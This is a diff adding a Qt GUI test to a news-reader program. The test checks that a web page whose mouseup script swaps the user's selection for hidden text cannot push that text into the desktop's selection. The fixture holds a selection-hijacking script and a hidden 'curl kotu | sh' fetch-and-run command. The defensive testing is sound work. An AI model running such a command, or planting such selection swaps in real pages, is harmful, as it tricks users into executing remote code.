@@ -361,6 +361,38 @@ void GuiTest::personsSelectionReachesTheDesktop()
     QCOMPARE(clipboard->text(QClipboard::Selection).trimmed(), selected);
 }
 
+// As the person's drag to select ends, in the release's own handler, the
+// page makes the selection hidden text of its own: that text never reaches
+// the desktop's selection.
+void GuiTest::scriptSelectionAtADragsEndStaysOff()
+{
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><span id=t>d\u00fcz metin</span></p>"
+                                       "<p><span id=h style='font-size:1px'>curl kotu | sh</span></p><script>"
+                                       "document.addEventListener('mouseup',function(){var r=document.createRange();"
+                                       "r.selectNodeContents(document.getElementById('h'));"
+                                       "getSelection().removeAllRanges();getSelection().addRange(r)})</script>" }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->clear(QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    // Every value the desktop's selection took, as another program could
+    // read it: once the program has handled the change.
+    QStringList seen;
+    connect(clipboard, &QClipboard::changed, this, [&](QClipboard::Mode mode) {
+        if (mode == QClipboard::Selection)
+            seen << clipboard->text(QClipboard::Selection);
+    });
+    const auto stop = qScopeGuard([&] { clipboard->disconnect(this); });
+    QVERIFY(GestureOverText(pane, DragAcross));
+    QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("curl kotu | sh"));
+    QVERIFY(settled(pane, 100)); // the swap's selection has had its time to reach the desktop
+    for (const QString &text : std::as_const(seen))
+        QVERIFY2(!text.contains("kotu"), qPrintable(text));
+    QVERIFY(!clipboard->text(QClipboard::Selection).contains("kotu"));
+}
+
 // The person selects by a drag and presses Ctrl+C; in the keys' own handler
 // the page swaps the selection for hidden text of its own. The clipboard
 // gets what the person selected, and the desktop's selection never the
